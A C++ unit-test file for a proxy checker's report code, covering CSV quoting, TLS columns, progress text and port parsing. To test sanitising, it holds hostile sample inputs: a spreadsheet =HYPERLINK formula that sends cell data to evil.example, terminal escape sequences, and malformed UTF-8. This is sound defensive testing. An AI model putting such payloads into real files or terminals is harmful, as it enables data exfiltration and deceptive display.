#include "exchange/check_report.h"

#include "app/byte_text.h"

#include <gtest/gtest.h>

namespace {

dkCheckResult Result(size_t index, dkVerdict verdict, std::string firstLine = "", int64_t connectUs = -1,
                     int64_t firstByteUs = -1, int64_t totalUs = 0, size_t bytes = 0)
{
    dkCheckResult r;
    r.index = index;
    r.verdict = verdict;
    r.firstLine = std::move(firstLine);
    r.connectUs = connectUs;
    r.firstByteUs = firstByteUs;
    r.totalUs = totalUs;
    r.bytes = bytes;
    return r;
}

TEST(CheckReport, CsvHasOneHeaderRowAndQuotesOnlyWhereRfc4180NeedsIt)
{
    const std::vector<dkProxy> proxies = {
        dkProxy("plain", "10.0.0.1", "3128", 80),
        dkProxy(dkBytesToText("Caf\xC3\xA9, \"quoted\""), " 10.0.0.2 ", "8080", 5),
    };
    const std::vector<dkCheckResult> results = {
        Result(1, dkVerdict::Answered, "HTTP/1.1 200 OK, \"fine\"", 1234, 5678, 12345, 3000),
        Result(0, dkVerdict::ConnectTimeout, "", -1, -1, 80000000, 0),
    };
    EXPECT_EQ(dkCheckResultsCsv(proxies, results),
              "IP-number,Port,Name,Verdict,Reply,Connect ms,First byte ms,Total ms,Bytes,Tunnel ms,Handshake ms,"
              "TLS\r\n"
              "10.0.0.2,8080,\"Caf\xC3\xA9, \"\"quoted\"\"\",answered,\"HTTP/1.1 200 OK, \"\"fine\"\"\","
              "1.2,5.6,12.3,3000,,,\r\n"
              "10.0.0.1,3128,plain,no answer to the connect within the time-out,,,,80000.0,0,,,\r\n");
}

TEST(CheckReport, CsvEndsAnHttpsRowWithTheTunnelTheHandshakeAndTheTlsVersion)
{
    const std::vector<dkProxy> proxies = {dkProxy("tls", "10.0.0.1", "3128", 80),
                                          dkProxy("refused", "10.0.0.2", "3128", 80)};
    dkCheckResult answered = Result(0, dkVerdict::Answered, "HTTP/1.1 200 OK", 1000, 9000, 9500, 40);
    answered.tunnelUs = 2000;
    answered.handshakeUs = 7250;
    answered.tlsVersion = "TLSv1.3";
    dkCheckResult refused = Result(1, dkVerdict::TunnelRefused, "HTTP/1.1 403 Forbidden", 1000, 1500, 1600, 60);
    refused.tunnelUs = -1;
    EXPECT_EQ(dkCheckResultsCsv(proxies, {answered, refused}),
              "IP-number,Port,Name,Verdict,Reply,Connect ms,First byte ms,Total ms,Bytes,Tunnel ms,Handshake ms,"
              "TLS\r\n"
              "10.0.0.1,3128,tls,answered,HTTP/1.1 200 OK,1.0,9.0,9.5,40,2.0,7.2,TLSv1.3\r\n"
              "10.0.0.2,3128,refused,tunnel refused,HTTP/1.1 403 Forbidden,1.0,1.5,1.6,60,,,\r\n");
}

// What a peer or a downloaded list puts into a cell: the text a spreadsheet or a
// terminal shows, never a formula it runs, an escape it obeys or bytes that break UTF-8.
TEST(CheckReport, CsvCellsAreInertValidUtf8)
{
    struct Case
    {
        const char* what;
        std::string bytes;
        std::string cell;
    };
    const std::vector<Case> cases = {
        {"a formula", "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\""},
        {"plus", "+1+1", "'+1+1"},
        {"minus", "-2+3", "'-2+3"},
        {"at", "@SUM(1)", "'@SUM(1)"},
        {"a leading tab", "\t=1", "'\xE2\x90\x89=1"},
        {"a leading CR", "\r=1", "'\xE2\x90\x8D=1"},
        {"a formula sign later on", "HTTP/1.1 200 =ok", "HTTP/1.1 200 =ok"},
        {"bytes that are not UTF-8", std::string("\xFF\xFE\x00", 3), "\xEF\xBF\xBD\xEF\xBF\xBD\xE2\x90\x80"},
        {"escape sequences", "\x1b]0;owned\x07\x1b[2J", "\xE2\x90\x9B]0;owned\xE2\x90\x87\xE2\x90\x9B[2J"},
        {"DEL and a C1 control", "a\x7f\xC2\x9B" "b", "a\xE2\x90\xA1\xEF\xBF\xBD" "b"},
        {"a surrogate and an overlong form", "\xED\xA0\x80\xC0\xAF",
         "\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD"},
        {"valid UTF-8 stays", "Caf\xC3\xA9 \xF0\x9F\x98\x80", "Caf\xC3\xA9 \xF0\x9F\x98\x80"},
        {"a line break inside", "a\r\nb", "a\xE2\x90\x8D\xE2\x90\x8A" "b"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const std::vector<dkProxy> proxies = {dkProxy("n", "10.0.0.1", "1", 80)};
        const std::string csv = dkCheckResultsCsv(proxies, {Result(0, dkVerdict::OtherStatus, c.bytes)});
        EXPECT_NE(csv.find(",answered with another status," + c.cell + ",,,0.0,0,,,\r\n"), std::string::npos) << csv;
    }
}

// Names and addresses come from downloaded lists; one the user typed as U+100080
// and above is the byte it stands for, which is not UTF-8 on its own.
TEST(CheckReport, CsvFromHostileListTextsIsValidUtf8)
{
    const std::vector<dkProxy> proxies = {
        dkProxy(dkBytesToText("-bad\xFF\xFEname\x1b[31m"), "=1+1", "@80", 80),
        dkProxy(wxString(wxUniChar(0x100080)) + wxString(wxUniChar(0x1000FF)), "10.0.0.1", "1", 80),
    };
    const std::string csv = dkCheckResultsCsv(
        proxies, {Result(0, dkVerdict::Refused), Result(1, dkVerdict::Refused)});
    EXPECT_NE(csv.find("'=1+1,'@80,'-bad\xEF\xBF\xBD\xEF\xBF\xBDname\xE2\x90\x9B[31m,refused"),
              std::string::npos)
        << csv;
    EXPECT_NE(csv.find("10.0.0.1,1,\xEF\xBF\xBD\xEF\xBF\xBD,refused"), std::string::npos) << csv;
    // The whole file, read by a strict reader: every character valid, no control
    // character but the CR LF that end the rows.
    const wxString text = dkBytesToText(csv);
    for (wxUniChar c : text) {
        const wxUint32 cp = c.GetValue();
        EXPECT_FALSE(cp >= 0x100080 && cp <= 0x1000FF) << "a byte that is not UTF-8";
        const bool control = cp != '\r' && cp != '\n' && (cp < 0x20 || cp == 0x7F);
        EXPECT_FALSE(control) << "control character " << cp;
    }
}

TEST(CheckReport, AnsweringProxiesAreThePlainAnswersInListOrder)
{
    std::vector<dkProxy> proxies;
    for (int i = 0; i < 5; ++i)
        proxies.emplace_back("p" + std::to_string(i), "10.0.0." + std::to_string(i), "3128", 80);
    const std::vector<dkCheckResult> results = {
        Result(4, dkVerdict::Answered), Result(0, dkVerdict::AnsweredWithoutText), Result(2, dkVerdict::Answered),
        Result(1, dkVerdict::Refused), Result(99, dkVerdict::Answered),
    };
    const std::vector<dkProxy> kept = dkAnsweringProxies(proxies, results);
    ASSERT_EQ(kept.size(), 2u);
    EXPECT_EQ(kept[0].m_Name, "p2");
    EXPECT_EQ(kept[1].m_Name, "p4");
}

TEST(CheckReport, ProgressLineGroupsThousandsAndEstimatesTheRest)
{
    const struct
    {
        size_t checked, total, answered;
        double seconds;
        const char* text;
    } cases[] = {
        {1204, 10000, 311, 1.7, "1,204 of 10,000 checked \xC2\xB7 311 answered \xC2\xB7 about 12 s left"},
        {0, 400000, 0, 3.0, "0 of 400,000 checked \xC2\xB7 0 answered"},
        {10000, 10000, 1000000, 9.0, "10,000 of 10,000 checked \xC2\xB7 1,000,000 answered"},
        {0, 0, 0, 0.0, "0 of 0 checked \xC2\xB7 0 answered"},
        {1204, 10000, 311, -1, "1,204 of 10,000 checked \xC2\xB7 311 answered"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(dkCheckProgressText(c.checked, c.total, c.answered, c.seconds), c.text);
}

TEST(CheckReport, TargetTakesTheTrimmedAddressAndMarksAnInvalidRecordByPortZero)
{
    dkProxy proxy("n", " proxy.example ", "8080", 17);
    proxy.m_KeepAlive = 900;
    const dkCheckTarget target = dkCheckTargetFromProxy(proxy);
    EXPECT_EQ(target.host, "proxy.example");
    EXPECT_EQ(target.port, 8080);
    EXPECT_EQ(target.timeoutSeconds, 17);
    EXPECT_EQ(target.keepAlive, 900);
    EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "0x", 17)).port, 0);
    EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "83547", 17)).port, 0) << "not 18011";
    // As the List page takes a row for Commit: 9 s or less counts as unset, 80 s.
    for (uint16_t seconds : {0, 1, 9})
        EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "80", seconds)).timeoutSeconds, 80) << seconds;
    EXPECT_EQ(dkCheckTargetFromProxy(dkProxy("n", "10.0.0.1", "80", 10)).timeoutSeconds, 10);
}

} // namespace
